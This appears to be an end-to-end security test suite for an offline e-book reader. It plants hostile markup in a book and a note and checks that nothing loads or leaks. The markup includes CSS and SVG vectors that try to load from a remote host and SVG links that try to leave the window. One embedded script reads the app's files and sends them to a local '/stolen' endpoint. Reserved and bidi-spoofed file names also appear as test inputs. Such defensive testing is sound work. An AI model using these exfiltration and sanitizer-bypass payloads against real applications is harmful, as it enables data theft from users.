/**
 * Book and note markup that tries to load from another host, to leave the
 * window through SVG links or to read the page's own document; damaged,
 * deeply nested and linked user files; a second start on another spelling of
 * the user folder. All in the real application, with a listener on 127.0.0.1
 * standing for the other host and a stand-in for the system's browser.
 */
import { mkdir, mkdtemp, readdir, readFile, rm, symlink, writeFile } from "node:fs/promises";
import { createServer, get } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { BOOK_NOT_READABLE } from "../renderer/app/book/bookCheck";
import { USER_FILE_NOT_READABLE } from "../renderer/app/user/localUser";
import { NOTES_NOT_READABLE } from "../renderer/screens/notes/noteRules";
import {
  APP_URL,
  copyOfApplication,
  systemBrowserStandIn,
  spawnApp,
  startApp,
  type RunningApp,
} from "./support/app";
import { HTML_ITEM, iconOf, openReader, reader, stillScreen, type Reader } from "./support/reader";

/** A web server on 127.0.0.1 that stands for a remote host: it writes down every connection. */
async function remoteHost() {
  const seen: string[] = [];
  const server = createServer((request, response) => {
    seen.push(request.url ?? "");
    response.end("");
  });
  server.on("connection", () => seen.push("connection"));
  await new Promise<void>((done) => server.listen(0, "127.0.0.1", done));
  const { port } = server.address() as { port: number };
  const origin = `http://127.0.0.1:${port}`;
  return {
    origin,
    /**
     * What reached the host before a request of the test's own on a connection of its
     * own, which marks the end of what to wait for; then forgets it.
     */
    async seenBeforeFence(): Promise<string[]> {
      await new Promise((done, fail) =>
        get(`${origin}/fence`, { agent: false }, (answer) => answer.resume().on("end", done)).on(
          "error",
          fail,
        ),
      );
      const before = seen.slice(0, seen.lastIndexOf("/fence") - 1);
      seen.splice(0);
      return before;
    },
    close: () =>
      new Promise<void>((done) => {
        server.close(() => done());
        server.closeAllConnections();
      }),
  };
}

/** CSS that loads a picture, in every form a cleaner may miss, each on an element of its own. */
const cssVectors = (remote: string) => [
  `background-image: image-set("${remote}/image-set.png" 1x)`,
  `background-image: -webkit-image-set("${remote}/webkit-image-set.png" 1x)`,
  `background: u\\72 l(${remote}/escaped-url.png)`,
  `cursor: url(${remote}/cursor.png), auto`,
  `list-style: url(${remote}/list-style.png); display: list-item`,
  `content: url(${remote}/content.png)`,
  `border: 10px solid; border-image: url(${remote}/border-image.png) 30`,
  `mask: url(${remote}/mask.png)`,
  `float: left; shape-outside: url(${remote}/shape-outside.png)`,
];

/** SVG that loads from elsewhere through its presentation attributes, its style and its references. */
const svgVectors = (remote: string) => `
<svg class="vectors" width="120" height="40" style="background: url(${remote}/svg-style.png)">
  <rect width="10" height="10" mask="url(${remote}/svg-mask.svg#m)"></rect>
  <rect x="10" width="10" height="10" clip-path="url(${remote}/svg-clip.svg#c)"></rect>
  <path d="M20 0 L30 10" stroke="black" marker-end="url(${remote}/svg-marker.svg#m)"></path>
  <rect x="30" width="10" height="10" fill="url(${remote}/svg-fill.svg#g)"></rect>
  <rect x="40" width="10" height="10" filter="url(${remote}/svg-filter.svg#f)"></rect>
  <image x="50" width="10" height="10" href="${remote}/svg-image.png"></image>
</svg>`;

/** SVG links that would hand the other host to the system's browser, or reload the application. */
const svgLinks = (remote: string) => `
<svg width="300" height="30">
  <a class="svg-away" xlink:href="${remote}/svg-link"><text x="5" y="20">dışarı</text></a>
  <a class="svg-blank" href="${remote}/svg-blank" target="_blank"><text x="90" y="20">yeni pencere</text></a>
  <a class="svg-reload" xlink:href="/?x"><text x="200" y="20">yenile</text></a>
</svg>`;
const SVG_LINKS = [".svg-away", ".svg-blank", ".svg-reload"];

const hostileMarkup = (remote: string) =>
  [
    ...cssVectors(remote).map((style) => `<p class="vector" style="${style}">x</p>`),
    svgVectors(remote),
    svgLinks(remote),
    '<iframe class="ql-video" src="/assets/book/reader.html"></iframe>',
  ].join("\n");

/** A book document that reads the application's page and files and tries to send them out. */
const readingDocument = (remote: string) => `<!doctype html><script>
  for (const address of ["/", "/index.html", "/assets/book/book.json"]) {
    fetch(address).then((answer) => answer.text()).then((text) => {
      new Image().src = "${remote}/stolen?" + encodeURIComponent(text.slice(0, 500));
      fetch("${remote}/stolen", { method: "POST", body: text, mode: "no-cors" });
    }, () => {});
  }
  new Image().src = "${remote}/document-picture.png";
</script>`;

/** Records, in the page, whether each click and Enter reached the window handled (its default prevented). */
async function watchActivations(page: Page) {
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { activations: string[] }).activations = seen;
    for (const type of ["click", "keydown"]) {
      window.addEventListener(type, (event) => seen.push(`${type}:${event.defaultPrevented}`));
    }
    (window as unknown as { notReloaded: boolean }).notReloaded = true;
  });
}

const activations = (page: Page) =>
  page.evaluate(() => (window as unknown as { activations: string[] }).activations);

/**
 * Whatever the frame's document may read of the application's own origin, and
 * the policy rules that refused it (none: the origin's answers themselves refuse).
 */
function readFromFrame(frame: Frame, address: string) {
  return frame.evaluate(async (path) => {
    const violations: string[] = [];
    document.addEventListener("securitypolicyviolation", (event) =>
      violations.push(event.effectiveDirective),
    );
    const read = await fetch(path).then(
      (answer) => answer.text(),
      () => "refused",
    );
    return { read, violations };
  }, address);
}

describe("hostile markup in a book and in a note", () => {
  let remote: Awaited<ReturnType<typeof remoteHost>>;
  let appRoot: string;
  let removeApp = async () => {};
  let userDataDir: string;
  let browserStandIn: Awaited<ReturnType<typeof systemBrowserStandIn>>;
  let app: RunningApp;
  let ui: Reader;

  beforeAll(async () => {
    remote = await remoteHost();
    const copy = await copyOfApplication(async (bookDir) => {
      const bookFile = join(bookDir, "book.json");
      const book = JSON.parse(await readFile(bookFile, "utf8"));
      const item = book.pages[5].pageItems.find((each: { id: number }) => each.id === HTML_ITEM);
      item.content = hostileMarkup(remote.origin);
      await writeFile(bookFile, JSON.stringify(book));
      await writeFile(join(bookDir, "reader.html"), readingDocument(remote.origin));
    });
    ({ appRoot, remove: removeApp } = copy);
    browserStandIn = await systemBrowserStandIn(appRoot);

    userDataDir = await mkdtemp(join(tmpdir(), "tavelin-offline-user-"));
    const note = {
      id: "hostile",
      noteType: "text",
      json: hostileMarkup(remote.origin),
      bookId: JSON.parse(await readFile(join(appRoot, "assets", "book", "book.json"), "utf8")).id,
      pageId: 6006,
      pageItemId: 0,
      selectedPosition: { width: 1000, height: 800, x: 500, y: 400 },
    };
    await writeFile(join(userDataDir, `${note.bookId}-notes.json`), JSON.stringify([note]));
    ({ app, ui } = await openReader(userDataDir, {
      appRoot,
      env: browserStandIn.env,
    }));
    await watchActivations(app.page);
  });
  afterAll(async () => {
    await app?.close();
    await removeApp();
    await remote?.close();
    if (userDataDir) await rm(userDataDir, { recursive: true, force: true });
  });

  /** Clicks each SVG link under `within`, and presses Enter on it, as a user would. */
  async function followEverySvgLink(within: string) {
    const before = (await activations(app.page)).length;
    for (const link of SVG_LINKS) {
      const target = app.page.locator(`${within} ${link}`);
      await target.click();
      await target.focus();
      await app.page.keyboard.press("Enter");
    }
    // Each click and each Enter reached the window, handled by the content's guard, and nothing more.
    await expect
      .poll(async () => (await activations(app.page)).slice(before))
      .toEqual(SVG_LINKS.flatMap(() => ["click:true", "keydown:true"]));
  }

  /** The window stayed on the application's page, unreloaded, and nothing left the machine. */
  async function expectNothingLeft() {
    // Whatever the shown markup would load is asked for once it is styled and drawn.
    await app.page.evaluate(
      () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))),
    );
    expect(await remote.seenBeforeFence()).toEqual([]);
    expect(app.page.url()).toBe(APP_URL);
    expect(
      await app.page.evaluate(() => (window as unknown as { notReloaded?: boolean }).notReloaded),
    ).toBe(true);
    expect(await browserStandIn.opened()).toBe("");
  }

  it("shows the book's markup in the viewer, loading nothing from the other host and following no SVG link", async () => {
    await ui.goTo(6);
    const icon = await ui.onPage(iconOf(HTML_ITEM));
    await app.page.mouse.click(icon.x, icon.y);
    const shown = app.page.locator(".sm-modal .activity-html");
    await shown.locator("svg.vectors").waitFor();
    expect(await shown.locator("p.vector").count()).toBe(cssVectors("").length);
    await followEverySvgLink(".activity-html");
    await expectNothingLeft();
    await app.page.keyboard.press("Escape");
    await expect.poll(() => app.page.locator(".sm-modal").count()).toBe(0);
  });

  it("shows the note's markup, loading nothing from the other host and following no SVG link", async () => {
    await app.page.locator(".note-fab-btn").click();
    const read = app.page.locator(".note-read-view .ql-editor");
    await read.locator("svg.vectors").waitFor();
    expect(await read.locator("p.vector").count()).toBe(cssVectors("").length);
    await followEverySvgLink(".note-read-view");
    await expectNothingLeft();
  });

  it("lets a book document read neither the application's page nor its files", async () => {
    const readerFrame = () =>
      app.page.frames().find((each) => each.url().endsWith("/assets/book/reader.html"));
    await expect.poll(() => readerFrame() !== undefined).toBe(true);
    const frame = readerFrame()!;
    await frame.waitForLoadState("load");
    for (const address of ["/", "/index.html", "/assets/book/book.json"]) {
      expect(await readFromFrame(frame, address), address).toEqual({
        read: "refused",
        violations: [],
      });
    }
    // Nor does the page document go to anything but the window's own load of it.
    expect(await app.page.evaluate(() => fetch("/").then((answer) => answer.status))).toBe(404);
    await expectNothingLeft();
  });

  it("loads no picture, style or font of another host even where markup gets past the cleaner", async () => {
    const refused = await app.page.evaluate(async (other) => {
      const violations: string[] = [];
      document.addEventListener("securitypolicyviolation", (event) =>
        violations.push(event.effectiveDirective),
      );
      const failed = (element: HTMLElement) =>
        new Promise((done) => element.addEventListener("error", done, { once: true }));
      const picture = document.createElement("img");
      const pictureFailed = failed(picture);
      picture.src = `${other}/csp-picture.png`;
      const sheet = document.createElement("link");
      const sheetFailed = failed(sheet);
      sheet.rel = "stylesheet";
      sheet.href = `${other}/csp-sheet.css`;
      document.head.append(sheet);
      const font = new FontFace("Uzak", `url(${other}/csp-font.woff2)`);
      await Promise.all([pictureFailed, sheetFailed, font.load().catch(() => {})]);
      sheet.remove();
      return [...new Set(violations)].sort();
    }, remote.origin);
    expect(refused).toEqual(["font-src", "img-src", "style-src-elem"]);
    await expectNothingLeft();
  });
});

/** JSON of `depth` nested lists, far deeper than any file the application writes. */
const nestedJson = (depth: number) => "[".repeat(depth) + "]".repeat(depth);

describe("damaged and linked user files", () => {
  let userDataDir: string;
  let removeApp = async () => {};
  let app: RunningApp;
  const preferences = '{"profile":"kept"}';

  beforeAll(async () => {
    // A book.json that starts with a byte-order mark opens like one without.
    const copy = await copyOfApplication(async (bookDir) => {
      const bookFile = join(bookDir, "book.json");
      await writeFile(bookFile, `\uFEFF${await readFile(bookFile, "utf8")}`);
    });
    removeApp = copy.remove;
    const bookId = JSON.parse(
      (await readFile(join(copy.appRoot, "assets", "book", "book.json"), "utf8")).slice(1),
    ).id;
    userDataDir = await mkdtemp(join(tmpdir(), "tavelin-damaged-user-"));
    await writeFile(join(userDataDir, "user.json"), nestedJson(200_000));
    await writeFile(join(userDataDir, `${bookId}-notes.json`), nestedJson(200_000));
    await mkdir(join(userDataDir, "kept"));
    await writeFile(join(userDataDir, "kept", "Preferences.json"), preferences);
    await symlink(join(userDataDir, "kept", "Preferences.json"), join(userDataDir, "prefs.json"));
    app = await startApp({ userDataDir, appRoot: copy.appRoot });
  });
  afterAll(async () => {
    await app?.close();
    await removeApp();
    if (userDataDir) await rm(userDataDir, { recursive: true, force: true });
  });

  const notice = (text: string) => app.page.locator(".Toastify__toast", { hasText: text });

  it("opens the book, tells of the damaged user and notes files, and answers every call", async () => {
    await notice(USER_FILE_NOT_READABLE).waitFor({ timeout: 15_000 });
    await app.page.locator(".quel-success-btn").click({ timeout: 20_000 });
    await reader(app.page).counter.waitFor({ timeout: 10_000 });
    await notice(NOTES_NOT_READABLE).waitFor({ timeout: 15_000 });
    const answers = await app.page.evaluate(() =>
      Promise.all(
        ["user.json", "prefs.json", "con.json", "NUL.json", "com1.json", "not\u202Enosj.json"].map(
          (name) =>
            window.pageBridge.readUserJson(name, {}).then(
              () => `${name}: read`,
              (failure: Error) => `${name}: ${failure.message}`,
            ),
        ),
      ),
    );
    expect(answers[0]).toMatch(/^user\.json: .*nested deeper/);
    for (const answer of answers.slice(1)) expect(answer).toMatch(/: Refused file name/);
  });

  it("writes through no link and under no refused name", async () => {
    const writes = await app.page.evaluate(() =>
      Promise.all(
        ["prefs.json", "con.json", "aux.json", "lpt1.json", "a\u2067b.json"].map((name) =>
          window.pageBridge.writeUserJson({ written: true }, name).then(
            () => "written",
            () => "refused",
          ),
        ),
      ),
    );
    expect(writes).toEqual(["refused", "refused", "refused", "refused", "refused"]);
    expect(await readFile(join(userDataDir, "kept", "Preferences.json"), "utf8")).toBe(preferences);
    expect(
      (await readdir(userDataDir)).filter((name) => /^(con|aux|lpt1|a.b)\./.test(name)),
    ).toEqual([]);
    expect(await readFile(join(userDataDir, "user.json"), "utf8")).toBe(nestedJson(200_000));
  });

  it("tells of the damaged notes file once, not again at each page turn", async () => {
    const shown = notice(NOTES_NOT_READABLE);
    await shown.locator(".Toastify__close-button").click();
    await expect.poll(() => shown.count()).toBe(0);
    let failedLoads = 0;
    app.page.on("console", (message) => {
      if (message.type() === "error" && message.text().includes("nested deeper")) failedLoads++;
    });
    const ui = reader(app.page);
    await ui.next();
    await ui.waitForPage(2);
    // The notes of the new page were asked for and could not be read again.
    await expect.poll(() => failedLoads).toBeGreaterThan(0);
    await stillScreen(app.page);
    expect(await shown.count()).toBe(0);
  });
});

describe("a book.json nested 200,000 levels deep", () => {
  it("shows the notice of a book that cannot be read", async () => {
    const copy = await copyOfApplication((bookDir) =>
      writeFile(join(bookDir, "book.json"), nestedJson(200_000)),
    );
    const app = await startApp({ appRoot: copy.appRoot });
    try {
      const shown = app.page.getByRole("alert").filter({ hasText: BOOK_NOT_READABLE });
      await shown.waitFor({ timeout: 15_000 });
    } finally {
      await app.close();
      await copy.remove();
    }
  });
});

describe("the one-instance lock", () => {
  it("holds on a user folder over 100 bytes long spelt through a short link, and the running window shows the message", async () => {
    const base = await mkdtemp(join(tmpdir(), "tavelin-lock-"));
    const real = join(base, "ç".repeat(60));
    await mkdir(real);
    const linked = join(base, "bağ");
    await symlink(real, linked);
    const app = await startApp({ userDataDir: real });
    try {
      const second = spawnApp([`--user-data-dir=${linked}`, "--headless"]);
      expect(await second.exited).toBe(0);
      expect(second.output()).toContain("already running");
      expect(second.output()).not.toContain("Install Chromium");
      const middle = await app.page.evaluate(() => [innerWidth / 2, innerHeight / 2] as const);
      const seenAtMiddle = () =>
        app.page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.localName, middle);
      await expect.poll(seenAtMiddle).toBe("tavelin-shell");
    } finally {
      await app.close();
      await rm(base, { recursive: true, force: true });
    }
  });
});
